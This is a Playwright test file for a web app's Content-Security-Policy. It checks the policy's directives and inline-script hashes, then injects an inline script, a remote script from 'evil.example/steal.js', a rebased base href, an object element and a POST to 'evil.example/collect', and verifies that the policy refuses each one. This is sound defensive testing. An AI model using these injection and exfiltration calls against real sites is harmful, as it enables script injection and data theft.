import { createHash } from 'node:crypto';
import { test, expect } from '../../support/fixtures';
import { ACCOUNTS, signIn } from '../../support/sign-in';
import { settle } from '../../support/theme';
import { homeTabBar } from '../../support/screens/home';

const APP = 'http://localhost:4310';

/** The directives of a policy text, each with its sources. */
function directives(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => !!name)
      .map(([name, ...sources]) => [name, sources]),
  );
}

test.describe('Content-Security-Policy of the web build', () => {
  test('the page names its own scripts, the backend and the issuer, and allows each inline script by its hash', async ({
    request,
  }) => {
    const html = await (await request.get(`${APP}/home/schedule`)).text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html);
    expect(meta, 'the policy meta element').not.toBeNull();
    // Before anything else the page loads.
    expect(html.indexOf(meta![0])).toBeLessThan(
      html.search(/<style|<script|<link rel="stylesheet"/),
    );
    const policy = directives(
      meta![1].replace(/&#39;|&quot;/g, (m) => (m === '&#39;' ? "'" : '"')),
    );

    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(
      ([, body]) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`,
    );
    expect(inline.length).toBeGreaterThan(0);
    expect(policy).toEqual({
      'default-src': ["'self'"],
      'script-src': ["'self'", ...inline],
      'style-src': ["'self'", "'unsafe-inline'"],
      'img-src': ["'self'", 'data:', APP],
      'font-src': ["'self'"],
      // The backend, the issuer and the MultiSafePay order endpoint at the provider's origin.
      'connect-src': ["'self'", APP, 'http://localhost:4311', 'http://localhost:4312'],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
    });
  });

  test('a signed-in member sees every screen styled, and planted script, plugins and requests elsewhere are refused', async ({
    page,
    app,
    policyViolations,
  }) => {
    await signIn(page, ACCOUNTS.customer);
    // Ionic's styles apply: the page frame, the tab bar's own shadow styles, and the tenant's colours.
    expect(await page.evaluate(() => getComputedStyle(document.body).position)).toBe('fixed');
    const tabBar = homeTabBar(page);
    await expect(tabBar).toBeVisible();
    expect(
      await tabBar.evaluate((el) => [
        getComputedStyle(el).display,
        el.getBoundingClientRect().height >= 50,
      ]),
    ).toEqual(['flex', true]);
    expect(
      await page.evaluate(() =>
        getComputedStyle(document.documentElement).getPropertyValue('--ion-color-primary').trim(),
      ),
    ).toBe('#0a6e5c');
    await settle(page);
    await app.shot('csp-home');
    expect(policyViolations.seen).toEqual([]);

    await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = "window.__planted = 'ran'";
      document.body.append(script);
      const remote = document.createElement('script');
      remote.src = 'https://evil.example/steal.js';
      document.body.append(remote);
      const plugin = document.createElement('object');
      plugin.data = '/assets/i18n/en.json';
      document.body.append(plugin);
      // The page's one base element decides; pointing it elsewhere is what an injection would do.
      document.querySelector('base')!.href = 'https://evil.example/';
      await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).catch(
        () => undefined,
      );
      await new Promise((resolve) => setTimeout(resolve, 300));
    });
    expect(
      await page.evaluate(() => (window as unknown as { __planted?: string }).__planted),
    ).toBeUndefined();
    await expect.poll(() => policyViolations.seen.length).toBeGreaterThanOrEqual(5);
    const refused = policyViolations.take().map(({ directive, blocked }) => [directive, blocked]);
    expect(refused).toEqual(
      expect.arrayContaining([
        ['script-src-elem', 'inline'],
        ['script-src-elem', 'https://evil.example/steal.js'],
        ['object-src', `${APP}/assets/i18n/en.json`],
        ['base-uri', 'https://evil.example/'],
        ['connect-src', 'https://evil.example/collect'],
      ]),
    );
  });
});
